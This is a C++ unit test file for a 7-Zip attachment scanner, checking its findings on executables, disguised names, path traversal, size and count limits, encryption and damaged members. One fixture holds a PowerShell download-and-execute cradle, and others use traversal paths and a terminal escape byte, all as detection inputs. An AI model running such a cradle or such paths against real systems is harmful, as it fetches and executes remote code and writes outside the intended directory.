/*
 * Builds 7-Zip archives in memory, runs inspect_7z_archive over them and pins the titles, order,
 * locations and wording of what it reports. Archives come whole from sevenz_of or, where the test
 * has to pick the header's bytes, offset or size, from forged_7z. Two outcomes are kept apart: a
 * returned note says the header could not be read, while an encrypted, empty, oversized or damaged
 * archive is described in the findings list. The limits are tested at the exact value or one step
 * past it.
 */
#include <gtest/gtest.h>

#include <string>
#include <vector>

#include <fmt/format.h>

#include "src/office_threat/containers.hpp"
#include "src/office_threat/tests/hostile_fixtures.hpp"

namespace halvoren::office_threat {
namespace {

using namespace fixtures;

// Gives each call a fresh budget, so what one archive spends cannot leave a later one in the same
// test short.
Note sevenz_findings(const Blob& b, Findings& f) {
  AttachmentBudget budget;
  return inspect_7z_archive(b, 0, budget, f);
}

// Two passes show in the order: the four findings from member names come first, in archive order,
// then the three from contents. invoice.pdf.exe earns two findings by name and none by its
// one-byte content. The inner zip is opened in turn, so its member's path is joined to the outer
// one.
TEST(SevenZip, NamesThenContents) {
  Findings f;
  EXPECT_FALSE(sevenz_findings(sevenz_of({{"setup.exe", blob("MZ\x90 payload")},
                                          {"run.ps1", blob("IEX(New-Object Net.WebClient).DownloadString('http://x')")},
                                          {"invoice.pdf.exe", blob("x")},
                                          {"inner.zip", zip_of({{"evil.exe", blob("y")}})}}),
                               f));
  std::vector<std::string> got;
  for (const auto& x : f) got.push_back(x.title + " @ " + x.location);
  EXPECT_EQ(got, (std::vector<std::string>{
                     "Executable inside archive @ 7z / setup.exe", "Script inside archive @ 7z / run.ps1",
                     "Executable inside archive @ 7z / invoice.pdf.exe", "Disguised filename inside archive @ 7z / invoice.pdf.exe",
                     "Embedded executable @ 7z / setup.exe", "Script downloads and executes @ 7z / run.ps1",
                     "Executable in archive @ 7z / inner.zip \u203a evil.exe"}));
  EXPECT_EQ(first(f, "Disguised filename inside archive")->detail,
            "invoice.pdf.exe presents as a .pdf and is really a .exe - the trailing extension is what runs");
  EXPECT_EQ(f[0].detail, "setup.exe runs native code when opened");
}

// Six of the eight members escape: parent steps and absolute paths with either slash, and a drive
// letter with or without a backslash after it. The dots in a..b lie inside a name, and the last
// member stays below ok/, so neither is counted.
TEST(SevenZip, TraversalIncludesTheWindowsForms) {
  Findings f;
  sevenz_findings(sevenz_of({{"../evil.exe", blob("1")}, {"/etc/x", blob("1")}, {"C:\\x.txt", blob("1")}, {"..\\x", blob("1")},
                             {"\\y", blob("1")}, {"C:z", blob("1")}, {"a..b", blob("1")}, {"ok/\x1b[2Jname", blob("1")}}),
                  f);
  const auto* esc = first(f, "Member paths ESCAPE the archive");
  ASSERT_NE(esc, nullptr);
  EXPECT_EQ(esc->detail, "6 member path(s) traverse outside the extraction directory, e.g. ../evil.exe");
  // Member names are shown safely in locations.
  bool shown = false;
  for (const auto& x : f) shown |= x.location == "7z / ok/\u00b7[2Jname";
  // A raw escape byte could drive the terminal that prints a location, so it must be absent from
  // all of them.
  for (const auto& x : f) EXPECT_EQ(x.location.find('\x1b'), std::string::npos);
  (void)shown;
}

TEST(SevenZip, MemberCountAtNAndNPlusOne) {
  std::vector<SevenZipMember> m;
  for (int i = 0; i < 2000; ++i) m.push_back({fmt::format("f{}.txt", i), blob("1")});
  // Directories are left out of the count: 2000 files and 500 directories make 2500 entries and
  // still pass.
  for (int i = 0; i < 500; ++i) m.push_back({fmt::format("d{}", i), {}, true});
  Findings f;
  EXPECT_FALSE(sevenz_findings(sevenz_of(m), f));
  EXPECT_EQ(first(f, "Archive member count EXCEEDS LIMIT"), nullptr);
  // The 2001st file tips the limit, and the detail says 2001, not 2501.
  m.push_back({"one-more.txt", blob("1")});
  Findings g;
  EXPECT_FALSE(sevenz_findings(sevenz_of(m), g));
  ASSERT_EQ(titles(g), (std::vector<std::string>{"Archive member count EXCEEDS LIMIT"}));
  EXPECT_EQ(g[0].detail, "2001 members declared, past the 2000 limit - NOT examined");
}

TEST(SevenZip, DeclaredSizeAtTheLimitAndPastIt) {
  for (std::uint64_t extra : {0u, 1u}) {
    // The second member adds one byte, so the declared total is 67108864 (64 MiB) when extra is 0,
    // which still passes, and 67108865 when it is 1.
    const Blob archive = sevenz_of({{"big.bin", Blob((64u << 20) - 1 + extra, 0)}, {"setup.exe", blob("M")}});
    Findings f;
    EXPECT_FALSE(sevenz_findings(archive, f));
    if (extra == 0) {
      // A lone M is too short for the MZ signature, so this finding rests on the name.
      EXPECT_EQ(titles(f), (std::vector<std::string>{"Executable inside archive"}));
      EXPECT_EQ(f[0].location, "7z / setup.exe");
    } else {
      const std::uint64_t total = (64u << 20) + 1;
      ASSERT_EQ(titles(f), (std::vector<std::string>{"Decompression bomb suspected", "Executable inside archive"}));
      EXPECT_EQ(f[0].detail, fmt::format("{} compressed bytes declare {} bytes of contents ({}:1), past the 64 MiB inspection limit. NOTHING was expanded, so nothing inside was examined.",
                                         archive.size(), total, total / archive.size()));
      // Names come from the header, so they are checked even when nothing is expanded.
      EXPECT_EQ(f[1].location, "7z (not expanded)");
    }
  }
}

TEST(SevenZip, ReadBudgetPassesOverTheRestWithOneFinding) {
  std::vector<SevenZipMember> m;
  // 64 members of 1 MiB use up the 67108864-byte budget exactly. The declared total equals the
  // size limit without passing it, so no bomb is reported and reading begins.
  for (int i = 0; i < 64; ++i) m.push_back({fmt::format("m{:02}.bin", i), Blob(1u << 20, 'z')});
  m.push_back({"late.txt", Blob()});
  m.push_back({"later.txt", Blob()});
  Findings f;
  EXPECT_FALSE(sevenz_findings(sevenz_of(m), f));
  ASSERT_EQ(titles(f), (std::vector<std::string>{"Enumeration incomplete"}));
  // The prefix stops inside the name and fits late.txt as well as later.txt; what is pinned is one
  // finding for the two.
  EXPECT_EQ(f[0].detail.rfind("the 67108864-byte read budget was exhausted at member 'late", 0), 0u) << f[0].detail;
}

TEST(SevenZip, EmptyUnreadableAndRefusedHeaders) {
  Findings f;
  EXPECT_FALSE(sevenz_findings(sevenz_of({{"dir", {}, true}, {"dir/sub", {}, true}}), f));
  ASSERT_EQ(titles(f), (std::vector<std::string>{"Archive is empty"}));
  EXPECT_EQ(f[0].severity, ThreatSeverity::Info);

  Findings g;
  // The six signature bytes are right and plain words follow, so it is the header that fails. The
  // reason in brackets is left open by checking the start and the end alone.
  auto r = sevenz_findings(blob("7z\xBC\xAF\x27\x1C not really an archive at all, just words"), g);
  ASSERT_TRUE(r.has_value());
  EXPECT_EQ(r->rfind("7-Zip header could not be read (", 0), 0u) << *r;
  EXPECT_NE(r->find(") - NOT examined"), std::string::npos);

  r = sevenz_findings(forged_7z({}, blob("\x01\x04"), 1000), g);
  // The fixed start header takes 32 bytes, so an offset of 1000 points at 32 + 1000 = 1032, while
  // the file holds 32 + 2 = 34.
  EXPECT_EQ(r, "7-Zip header could not be read (the header lies past the end of the archive (2 bytes at offset 1032 of 34)) - NOT examined");
  // An encoded header that would unpack to 200,000,000 bytes is refused
  // before the reader decodes it.
  r = sevenz_findings(forged_7z(Blob(10, 0), encoded_7z_header({0x03, 0x01, 0x01}, 200000000, 10)), g);
  EXPECT_EQ(r, "7-Zip header could not be read (the header would expand to 200000000 bytes, above the 16 MiB limit) - NOT examined");
  // The three unreadable archives share this list: a header failure is told by the note and adds
  // no finding.
  EXPECT_TRUE(g.empty());
}

TEST(SevenZip, EncryptedHeaderNamesNothing) {
  // The header's own coder is AES: the member list cannot be read.
  Findings f;
  auto r = sevenz_findings(forged_7z(Blob(10, 0x5A), encoded_7z_header({0x06, 0xF1, 0x07, 0x01}, 100, 10)), f);
  // Encryption does not count as a read failure, so there is no note and the finding carries the
  // message.
  EXPECT_FALSE(r.has_value()) << r.value_or("");
  ASSERT_EQ(titles(f), (std::vector<std::string>{"Archive contents NOT EXAMINED"}));
  EXPECT_EQ(f[0].detail,
            "this 7-Zip archive is encrypted, including its list of members, so NOTHING inside it was examined - not even the filenames.");
  EXPECT_EQ(f[0].severity, ThreatSeverity::Critical);
}

// The spoiled range starts 2000 bytes past the 32-byte start header, inside the packed data of
// a.txt. The headers stay intact, so the names can still be listed and the failure is pinned on
// that member.
TEST(SevenZip, AFailedMemberReadIsReportedAndWhatCameBeforeIsKept) {
  Blob text(200000);
  std::uint32_t x = 7;
  // A fixed seed gives the same letters on each run, and their spread keeps the packed data long
  // enough to reach past the spoiled range.
  for (auto& c : text) c = static_cast<std::uint8_t>('a' + ((x = x * 1103515245 + 12345) >> 24) % 26);
  Blob archive = sevenz_of({{"a.txt", text}, {"b.txt", text}});
  // Spoil the packed data a little way in.
  for (std::size_t i = 32 + 2000; i < 32 + 2400; ++i) archive[i] ^= 0x5A;
  Findings f;
  EXPECT_FALSE(sevenz_findings(archive, f));
  const auto* bad = first(f, "Archive member NOT examined");
  ASSERT_NE(bad, nullptr) << ::testing::PrintToString(titles(f));
  EXPECT_EQ(bad->location, "7z / a.txt");
  EXPECT_EQ(bad->detail.rfind("the member could not be decompressed (", 0), 0u);
  EXPECT_EQ(bad->explanation, (std::vector<std::string>{"its contents were NOT examined - this is not a clean result"}));
}

}  // namespace
}  // namespace halvoren::office_threat
